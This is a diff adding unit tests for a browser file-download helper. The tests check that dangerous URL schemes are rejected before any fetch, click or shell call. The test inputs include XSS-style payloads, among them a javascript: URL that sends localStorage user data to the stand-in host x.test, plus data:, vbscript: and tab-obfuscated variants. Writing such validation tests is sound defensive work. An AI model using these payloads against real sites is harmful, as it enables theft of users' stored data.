@@ -89,3 +89,33 @@ describe('downloadFile in a browser', () => {
     await expect(downloadFile(api('/files/gone.png'), 'gone.png')).rejects.toThrow('404')
   })
 })
+
+describe('downloadFile with a URL that fails the rule', () => {
+  it.each([
+    ['javascript:fetch("//x.test/?"+localStorage.user)'],
+    [' JavaScript:alert(1)'],
+    ['data:text/html,<script>alert(1)</script>'],
+    ['vbscript:msgbox(1)'],
+    ['java\tscript:alert(1)'],
+    [''],
+  ])('%j: nothing is fetched, clicked or handed to the shell', async (url) => {
+    const fetched = vi.spyOn(globalThis, 'fetch')
+    const click = vi.spyOn(HTMLAnchorElement.prototype, 'click').mockImplementation(() => {})
+    await expect(downloadFile(url, 'a.png')).rejects.toMatchObject({ stage: 'url' })
+    const fake = installShell(200)
+    await expect(downloadFile(url, 'a.png')).rejects.toMatchObject({ stage: 'url' })
+    expect(fake.calls).toEqual([])
+    expect(fetched).not.toHaveBeenCalled()
+    expect(click).not.toHaveBeenCalled()
+  })
+
+  it('a URL that passed the rule but cannot be fetched still opens for saving', async () => {
+    server.use(http.get(api('/files/cors.png'), () => HttpResponse.error()))
+    const clicked: string[] = []
+    vi.spyOn(HTMLAnchorElement.prototype, 'click').mockImplementation(function (this: HTMLAnchorElement) {
+      clicked.push(this.href)
+    })
+    await downloadFile(api('/files/cors.png'), 'cors.png')
+    expect(clicked).toEqual([api('/files/cors.png')])
+  })
+})
